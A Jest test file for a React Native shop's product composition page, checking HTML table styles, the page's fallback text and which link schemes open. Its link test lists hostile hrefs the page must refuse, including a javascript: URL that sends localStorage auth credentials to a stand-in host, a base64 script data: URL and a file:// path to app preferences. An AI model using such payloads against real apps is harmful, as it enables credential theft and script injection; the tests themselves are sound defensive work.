/*
 * Mounts the composition page with a recording router and checks what a reader gets: the styles of
 * texts and cells, the links that reach Linking, and the body chosen for a product. The tests go
 * through `open`, which builds the product and returns the router's calls. Style checks read the
 * mounted tree, so they cover the style sheet together with the renderer that applies it. Link
 * checks put spies on both Linking methods, so a press only leaves a record.
 */
import { fireEvent, screen } from '@testing-library/react-native';
import React from 'react';
import { Linking } from 'react-native';

import { recordingRouter, renderPage } from '@/features/splash/testing/renderPage';
import { ProductCompositionPageRouteArgs } from '@/routes/args';

import { Product } from '../../domain/entities/Product';
import { ProductCompositionPage } from './ProductCompositionPage';

// The shop's composition markup: a caption row, column cells, a negative cell, rules and indents.
const table = `<table class="prows"><tbody>
  <tr class="prow row-caption"><td class="column"><strong>Пищевая ценность</strong></td></tr>
  <tr class="prow"><td class="column col-border2">Вещество</td><td class="column col-border1">В порции</td><td class="column negative">% РСП</td></tr>
  <tr class="prow"><td class="column col-level2">Белки</td><td class="column">24 г</td><td class="column">48%</td></tr>
  <tr><td>Вне рядов</td></tr>
</tbody></table>`;

/**
 * The caller's fields are spread after the default id and name, so they win over them. The
 * returned list is read after later presses, so it has to stay the same array the router writes
 * to.
 */
function open(product: Partial<ConstructorParameters<typeof Product>[0]>) {
  const { router, calls } = recordingRouter();
  renderPage(
    <ProductCompositionPage
      args={
        new ProductCompositionPageRouteArgs({
          product: new Product({ id: 101, name: 'Омега-3', ...product }),
        })
      }
    />,
    router,
  );
  return calls;
}

/**
 * Padding, borders and background sit on the cell, not on the text, so a text has to be traced to
 * its cell. It takes the first cell that contains a node with exactly this text, and throws with
 * the text in the message when none does.
 */
const cellOf = (text: string) => {
  const cells = screen.getAllByTestId('html-cell');
  const cell = cells.find((c) => screen.queryAllByText(text).some((t) => isInside(t, c)));
  if (!cell) throw new Error(`no cell holds ${text}`);
  return cell;
};
/**
 * Climbs the parent links by identity until it meets the ancestor or runs past the root. A node
 * counts as being inside itself.
 */
function isInside(node: { parent: unknown }, ancestor: unknown): boolean {
  for (let at = node as { parent: unknown } | null; at; at = at.parent as { parent: unknown } | null) {
    if (at === ancestor) return true;
  }
  return false;
}

describe('the composition style sheet', () => {
  beforeEach(() => open({ compositionTable: table }));

  it('left-aligns the first column cell of a row and centres the others', () => {
    // This cell matches both the centring rule and the later `:first-child` rule, which wins; the
    // second cell of the row matches only the centring one.
    expect(screen.getByText('Вещество')).toHaveStyle({ textAlign: 'left' });
    expect(screen.getByText('В порции')).toHaveStyle({ textAlign: 'center' });
    expect(screen.getByText('Белки')).toHaveStyle({ textAlign: 'left' });
    expect(screen.getByText('24 г')).toHaveStyle({ textAlign: 'center' });
    // Outside the ".prows .prow" markup no alignment rule applies.
    expect(screen.getByText('Вне рядов')).not.toHaveStyle({ textAlign: 'center' });
  });

  it('draws text in unscaled 12 px, the caption in 20 px, a negative cell white on black', () => {
    expect(screen.getByText('24 г')).toHaveStyle({ fontSize: 12, color: '#000000' });
    expect(screen.getByText('Пищевая ценность')).toHaveStyle({ fontSize: 20 });
    expect(screen.getByText('% РСП')).toHaveStyle({ color: '#FFFFFF' });
    // One rule gives both colours, but the text colour is read from the text and the background
    // from its cell.
    expect(cellOf('% РСП')).toHaveStyle({ backgroundColor: '#000000' });
  });

  it('gives cells their padding, rules and indents, a later rule winning', () => {
    // "td" pads 2 all round, ".prows .column" then 2.5 at the top and bottom.
    expect(cellOf('24 г')).toHaveStyle({
      paddingTop: 2.5,
      paddingBottom: 2.5,
      paddingLeft: 2,
      paddingRight: 2,
    });
    // The level 2 indent replaces only the left padding: 2 from `td` becomes 12.
    expect(cellOf('Белки')).toHaveStyle({ paddingLeft: 12 });
    expect(cellOf('Вещество')).toHaveStyle({ borderBottomWidth: 1.5, borderBottomColor: '#424242' });
    expect(cellOf('В порции')).toHaveStyle({ borderBottomWidth: 1, borderBottomColor: '#BCBCBC' });
    // This cell has no `column` class, so it keeps the plain `td` padding of 2 at the top,
    // although its table is a `prows` one.
    expect(cellOf('Вне рядов')).toHaveStyle({ paddingTop: 2, paddingLeft: 2 });
  });
});

describe('links in the table', () => {
  let openURL: jest.SpyInstance;
  let canOpenURL: jest.SpyInstance;
  beforeEach(() => {
    openURL = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
    canOpenURL = jest.spyOn(Linking, 'canOpenURL').mockResolvedValue(true);
    // Spying on a method that is already a mock returns that same mock with its earlier calls, so
    // both records are emptied before each row.
    openURL.mockClear();
    canOpenURL.mockClear();
  });
  afterEach(() => jest.restoreAllMocks());

  it.each([
    ['https://corvel.shop/omega', 'https://corvel.shop/omega'],
    ['http://corvel.shop/omega', 'http://corvel.shop/omega'],
    ['corvel.shop/omega', 'https://corvel.shop/omega'],
    ['mailto:shop@corvel.shop', 'mailto:shop@corvel.shop?subject='],
    ['tel:+78005553535', 'tel:+78005553535'],
    ['javascript:fetch("//evil.test?"+localStorage.auth_credentials)', null],
    ['JAVASCRIPT:alert(1)', null],
    ['intent://scan/#Intent;scheme=zxing;end', null],
    ['data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==', null],
    ['file:///data/data/shop/prefs.xml', null],
  ])('%s opens %s', async (href, opened) => {
    open({
      compositionTable: `<table class="prows"><tr class="prow"><td class="column"><a href='${href}'>ссылка</a></td></tr></table>`,
    });
    fireEvent.press(screen.getByText('ссылка'));
    // The press handler is not awaited, so two microtask turns let its promise steps run before
    // the calls are read.
    await Promise.resolve();
    await Promise.resolve();
    const calls = openURL.mock.calls.map(([url]) => url);
    expect(calls).toEqual(opened === null ? [] : [opened]);
    // A refused link must be turned away before the platform is even asked whether it can open it.
    if (opened === null) expect(canOpenURL).not.toHaveBeenCalled();
  });
});

describe('what the page shows', () => {
  it('has the title "Состав" and a back arrow that pops', () => {
    const calls = open({ compositionTable: table });
    expect(screen.getByText('Состав')).toBeTruthy();
    fireEvent.press(screen.getByLabelText('Назад'));
    expect(calls.map((c) => c.op)).toEqual(['pop']);
  });

  // A table of two blanks counts as absent because the page trims before it tests, so both rows
  // fall through to the text.
  it.each([
    ['no table', { composition: 'Рыбий жир, желатин, глицерин.' }],
    ['an empty table', { composition: 'Рыбий жир, желатин, глицерин.', compositionTable: '  ' }],
  ])('shows the composition text when there is %s', (_case, product) => {
    open(product);
    expect(screen.getByText('Рыбий жир, желатин, глицерин.')).toBeTruthy();
    expect(screen.queryByTestId('html-table')).toBeNull();
  });

  // An empty string and null both count as missing, so the page leaves out the scroll view rather
  // than showing an empty one.
  it('shows only its app bar with neither a table nor a text', () => {
    open({ compositionTable: '', composition: null });
    expect(screen.getByText('Состав')).toBeTruthy();
    expect(screen.queryByTestId('composition-body')).toBeNull();
  });
});
